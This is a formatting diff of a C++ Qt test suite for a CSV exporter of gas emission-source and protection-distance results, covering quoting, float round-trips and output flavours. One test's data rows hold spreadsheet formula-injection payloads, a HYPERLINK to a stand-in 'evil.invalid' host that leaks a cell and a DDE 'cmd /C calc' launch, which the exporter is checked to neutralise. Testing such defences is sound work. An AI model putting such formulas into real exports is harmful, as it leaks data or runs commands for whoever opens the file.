@@ -29,7 +29,8 @@ float FloatOf(const QString& text)
 {
     const QByteArray bytes = text.toLatin1();
     float value = 0.0f;
-    const auto [end, ec] = std::from_chars(bytes.constData(), bytes.constData() + bytes.size(), value);
+    const auto [end, ec] =
+        std::from_chars(bytes.constData(), bytes.constData() + bytes.size(), value);
     return ec == std::errc() && end == bytes.constData() + bytes.size() ? value : -1.0f;
 }
 
@@ -95,9 +96,12 @@ void CsvWriterTest::both_flavours_read_back_by_the_import_with_every_input_bit()
         const RowInput& was = *result.rows[i].input;
         QCOMPARE(back.input->source, was.source); // the comma and the quotes survive
         QCOMPARE(back.input->gas, was.gas);
-        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->area), std::bit_cast<std::uint64_t>(was.area));
-        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->wind), std::bit_cast<std::uint64_t>(was.wind));
-        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->limit), std::bit_cast<std::uint64_t>(was.limit));
+        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->area),
+                 std::bit_cast<std::uint64_t>(was.area));
+        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->wind),
+                 std::bit_cast<std::uint64_t>(was.wind));
+        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->limit),
+                 std::bit_cast<std::uint64_t>(was.limit));
         QCOMPARE(std::bit_cast<std::uint64_t>(back.input->emission),
                  std::bit_cast<std::uint64_t>(was.emission));
         QVERIFY(back.input->selections.StackPresent == was.selections.StackPresent);
@@ -111,8 +115,9 @@ void CsvWriterTest::both_flavours_read_back_by_the_import_with_every_input_bit()
 void CsvWriterTest::flavours_differ_in_bom_line_ends_and_headers()
 {
     const QByteArray stream = CsvRowHeader(CsvFlavour::Stream);
-    QCOMPARE(stream, QByteArray("line,source,gas,area,wind,limit,stack,share,index,emission,"
-                                "class,L0,A,B,C,D,distance,level\n"));
+    QCOMPARE(stream,
+             QByteArray("line,source,gas,area,wind,limit,stack,share,index,emission,"
+                        "class,L0,A,B,C,D,distance,level\n"));
     const QByteArray file = CsvRowHeader(CsvFlavour::File);
     QVERIFY(file.startsWith("\xEF\xBB\xBF"));
     QVERIFY(file.endsWith("\r\n"));
@@ -129,8 +134,9 @@ void CsvWriterTest::flavours_differ_in_bom_line_ends_and_headers()
             QVERIFY2(!c, qPrintable(headers[i]));
         }
     }
-    QCOMPARE(CsvSummaryHeader(CsvFlavour::Stream),
-             QByteArray("source,gases,governing_gas,distance,level,same_level_gases,raised,adopted\n"));
+    QCOMPARE(
+        CsvSummaryHeader(CsvFlavour::Stream),
+        QByteArray("source,gases,governing_gas,distance,level,same_level_gases,raised,adopted\n"));
 }
 
 void CsvWriterTest::computed_numbers_are_the_shortest_texts_of_the_singles()
@@ -145,9 +151,12 @@ void CsvWriterTest::computed_numbers_are_the_shortest_texts_of_the_singles()
         const CalcRecord& r = *result.rows[static_cast<std::size_t>(i - 1)].record;
         QCOMPARE(f[0], QString::number(i));
         QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[11])) == std::bit_cast<std::uint32_t>(r.L0));
-        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[12])) == std::bit_cast<std::uint32_t>(r.coefficients.A));
-        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[15])) == std::bit_cast<std::uint32_t>(r.coefficients.D));
-        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[16])) == std::bit_cast<std::uint32_t>(r.distance));
+        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[12]))
+                == std::bit_cast<std::uint32_t>(r.coefficients.A));
+        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[15]))
+                == std::bit_cast<std::uint32_t>(r.coefficients.D));
+        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[16]))
+                == std::bit_cast<std::uint32_t>(r.distance));
         QCOMPARE(f[17], QString::number(r.level.adopted, 'f', 0));
         // 无, 慢性: the share column does not apply and stays empty.
         QCOMPARE(f[6], QStringLiteral("无"));
@@ -187,8 +196,8 @@ void CsvWriterTest::faulted_and_unsolved_rows_keep_inputs_class_and_L0_only()
     for (const Outcome outcome : {Outcome::Fault, Outcome::Unsolved}) {
         record.outcome = outcome;
         QCOMPARE(CsvRowLine(7, input, record, CsvFlavour::Stream),
-                 QByteArray("7,源,气,1000,3,0.15,有,大于,,10,I,") + ShortestText(record.L0).toLatin1()
-                     + ",,,,,,\n");
+                 QByteArray("7,源,气,1000,3,0.15,有,大于,,10,I,")
+                     + ShortestText(record.L0).toLatin1() + ",,,,,,\n");
     }
 }
 
@@ -203,11 +212,13 @@ void CsvWriterTest::a_qc_over_cm_that_overflowed_is_no_number()
     const float L0 = static_cast<float>(10000.0 / static_cast<double>(1e-30f));
     const QByteArray csv = RowsCsv(result, CsvFlavour::Stream);
     // The overflow leaves L0 empty: it is not Qc/Cm = 0.
-    QVERIFY2(csv.contains("\n1,源,1e-38,1000,3,1e-38,无,,慢性,10000,III,,,,,,,\n"), csv.constData());
-    QVERIFY2(csv.endsWith("\n2,源,1e-30,1000,3,1e-30,无,,慢性,10000,III," + ShortestText(L0).toLatin1()
-                          + ",,,,,,\n"),
+    QVERIFY2(csv.contains("\n1,源,1e-38,1000,3,1e-38,无,,慢性,10000,III,,,,,,,\n"),
              csv.constData());
-    QCOMPARE(test::CheckRowsCsv(RowsCsv(result, CsvFlavour::File), doc, CsvFlavour::File), QString());
+    QVERIFY2(csv.endsWith("\n2,源,1e-30,1000,3,1e-30,无,,慢性,10000,III,"
+                          + ShortestText(L0).toLatin1() + ",,,,,,\n"),
+             csv.constData());
+    QCOMPARE(test::CheckRowsCsv(RowsCsv(result, CsvFlavour::File), doc, CsvFlavour::File),
+             QString());
 }
 
 void CsvWriterTest::summary_lists_the_same_level_gases_and_leaves_a_blocked_source_unadopted()
@@ -221,20 +232,21 @@ void CsvWriterTest::summary_lists_the_same_level_gases_and_leaves_a_blocked_sour
         // the third lies below it.
         QCOMPARE(plant.sameLevelRows, (std::vector<std::size_t>{0, 1}));
         const QString level = QString::number(plant.level, 'f', 0);
-        const QString adopted = QString::number(rule ? LevelAbove(plant.level) : plant.level, 'f', 0);
+        const QString adopted =
+            QString::number(rule ? LevelAbove(plant.level) : plant.level, 'f', 0);
         const QByteArray csv = SummaryCsv(result, CsvFlavour::Stream);
         const QByteArray expected =
             QStringLiteral("车间,3,氨,%1,%2,氨;硫化氢,%3,%4\n")
-                .arg(ShortestText(plant.distance), level, rule ? QStringLiteral("yes") : QStringLiteral("no"),
-                     adopted)
+                .arg(ShortestText(plant.distance), level,
+                     rule ? QStringLiteral("yes") : QStringLiteral("no"), adopted)
                 .toUtf8();
         QVERIFY2(csv.contains(expected), csv.constData());
         // The tank farm's bad row leaves it without an adopted distance; its name is quoted.
         const SourceResult& tanks = result.sources[1];
-        const QByteArray blocked = QStringLiteral("\"罐区, \"\"北\"\"\",2,非甲烷总烃,%1,%2,非甲烷总烃,no,\n")
-                                       .arg(ShortestText(tanks.distance),
-                                            QString::number(tanks.level, 'f', 0))
-                                       .toUtf8();
+        const QByteArray blocked =
+            QStringLiteral("\"罐区, \"\"北\"\"\",2,非甲烷总烃,%1,%2,非甲烷总烃,no,\n")
+                .arg(ShortestText(tanks.distance), QString::number(tanks.level, 'f', 0))
+                .toUtf8();
         QVERIFY2(csv.endsWith(blocked), csv.constData());
     }
 }
@@ -243,12 +255,18 @@ void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive_data()
 {
     QTest::addColumn<QString>("name");
     QTest::addColumn<QString>("field");
-    QTest::newRow("plain") << "车间" << "车间";
-    QTest::newRow("comma") << "罐区,北" << "\"罐区,北\"";
-    QTest::newRow("quotes") << "\"一号\"车间" << "\"\"\"一号\"\"车间\"";
-    QTest::newRow("LF") << "一号\n车间" << "\"一号\n车间\"";
-    QTest::newRow("CRLF") << "一号\r\n车间" << "\"一号\r\n车间\"";
-    QTest::newRow("CR") << "一号\r车间" << "\"一号\r车间\"";
+    QTest::newRow("plain") << "车间"
+                           << "车间";
+    QTest::newRow("comma") << "罐区,北"
+                           << "\"罐区,北\"";
+    QTest::newRow("quotes") << "\"一号\"车间"
+                            << "\"\"\"一号\"\"车间\"";
+    QTest::newRow("LF") << "一号\n车间"
+                        << "\"一号\n车间\"";
+    QTest::newRow("CRLF") << "一号\r\n车间"
+                          << "\"一号\r\n车间\"";
+    QTest::newRow("CR") << "一号\r车间"
+                        << "\"一号\r车间\"";
 }
 
 void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive()
@@ -265,9 +283,11 @@ void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive()
     QVERIFY(result.rows[0].Good());
     for (const CsvFlavour flavour : {CsvFlavour::Stream, CsvFlavour::File}) {
         const QByteArray csv = RowsCsv(result, flavour);
-        QVERIFY(csv.contains((QStringLiteral("1,") + field + QLatin1Char(',') + field + QLatin1Char(',')).toUtf8()));
+        QVERIFY(csv.contains(
+            (QStringLiteral("1,") + field + QLatin1Char(',') + field + QLatin1Char(',')).toUtf8()));
         const CsvReading reading = ReadCsv(csv);
-        QVERIFY2(!reading.failure, qPrintable(reading.failure ? reading.failure->message : QString()));
+        QVERIFY2(!reading.failure,
+                 qPrintable(reading.failure ? reading.failure->message : QString()));
         QCOMPARE(reading.records.size(), std::size_t{1});
         QCOMPARE(reading.records[0].row[Column::Source], name);
         QCOMPARE(reading.records[0].row[Column::Gas], name);
@@ -283,14 +303,21 @@ void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only_d
     QTest::addColumn<QString>("field");
     QTest::newRow("hyperlink") << "=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"
                                << "\"'=HYPERLINK(\"\"http://evil.invalid/?\"\"&A1,\"\"click\"\")\"";
-    QTest::newRow("dde") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
-    QTest::newRow("at") << "@SUM(1+1)" << "'@SUM(1+1)";
-    QTest::newRow("minus, a workshop") << "-1#车间" << "'-1#车间";
-    QTest::newRow("tab, then =") << "\t=3+3" << "'=3+3";
+    QTest::newRow("dde") << "+cmd|' /C calc'!A0"
+                         << "'+cmd|' /C calc'!A0";
+    QTest::newRow("at") << "@SUM(1+1)"
+                        << "'@SUM(1+1)";
+    QTest::newRow("minus, a workshop") << "-1#车间"
+                                       << "'-1#车间";
+    QTest::newRow("tab, then =") << "\t=3+3"
+                                 << "'=3+3";
     // A name that already starts with the guard keeps its own apostrophe.
-    QTest::newRow("guarded already") << "'=1" << "''=1";
-    QTest::newRow("apostrophe, plain") << "'车间" << "'车间";
-    QTest::newRow("= inside") << "车间=1" << "车间=1";
+    QTest::newRow("guarded already") << "'=1"
+                                     << "''=1";
+    QTest::newRow("apostrophe, plain") << "'车间"
+                                       << "'车间";
+    QTest::newRow("= inside") << "车间=1"
+                              << "车间=1";
 }
 
 void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only()
@@ -303,9 +330,9 @@ void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only()
     doc.rows = {test::MakeRow({name, name, QStringLiteral("1000"), QStringLiteral("3"),
                                QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
                                QString(), QStringLiteral("10")}),
-                test::MakeRow({name, QStringLiteral("氨"), QStringLiteral("1000"), QStringLiteral("3"),
-                               QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
-                               QString(), QStringLiteral("10")})};
+                test::MakeRow({name, QStringLiteral("氨"), QStringLiteral("1000"),
+                               QStringLiteral("3"), QStringLiteral("0.15"), QStringLiteral("有"),
+                               QStringLiteral("大于"), QString(), QStringLiteral("10")})};
     const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
     QVERIFY(result.rows[0].Good() && result.rows[1].Good());
     const QString trimmed = name.trimmed();
@@ -324,11 +351,13 @@ void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only()
     QCOMPARE(reading.records[0].row[Column::Gas], trimmed);
     const QByteArray summary = SummaryCsv(result, CsvFlavour::File);
     const QByteArray same = FormulaGuarded(trimmed + QStringLiteral(";氨")).toUtf8();
-    QVERIFY2(summary.contains((QStringLiteral("\r\n") + field + QStringLiteral(",2,") + field + QLatin1Char(','))
-                                  .toUtf8()),
+    QVERIFY2(summary.contains(
+                 (QStringLiteral("\r\n") + field + QStringLiteral(",2,") + field + QLatin1Char(','))
+                     .toUtf8()),
              summary.constData());
-    QVERIFY2(summary.contains(QByteArray(",") + CsvField(QString::fromUtf8(same)).toUtf8() + ",yes,"),
-             summary.constData());
+    QVERIFY2(
+        summary.contains(QByteArray(",") + CsvField(QString::fromUtf8(same)).toUtf8() + ",yes,"),
+        summary.constData());
 
     // Standard output is data for scripts: the names as they are.
     const QByteArray stream = RowsCsv(result, CsvFlavour::Stream);
@@ -369,9 +398,15 @@ void CsvWriterTest::rows_that_do_not_count_have_no_line_and_no_sheet_data()
 {
     QTest::addColumn<QStringList>("second");
     const auto row = [](const char* source, const char* gas, const char* wind) {
-        return QStringList{QString::fromUtf8(source), QString::fromUtf8(gas), QStringLiteral("1000"),
-                           QString::fromUtf8(wind), QStringLiteral("0.1"), QStringLiteral("无"),
-                           QString(), QStringLiteral("慢性"), QStringLiteral("2")};
+        return QStringList{QString::fromUtf8(source),
+                           QString::fromUtf8(gas),
+                           QStringLiteral("1000"),
+                           QString::fromUtf8(wind),
+                           QStringLiteral("0.1"),
+                           QStringLiteral("无"),
+                           QString(),
+                           QStringLiteral("慢性"),
+                           QStringLiteral("2")};
     };
     QTest::newRow("a bad cell") << row("车间", "硫化氢", "0");
     QTest::newRow("a repeat of row 1") << row("车间", "氨", "3");
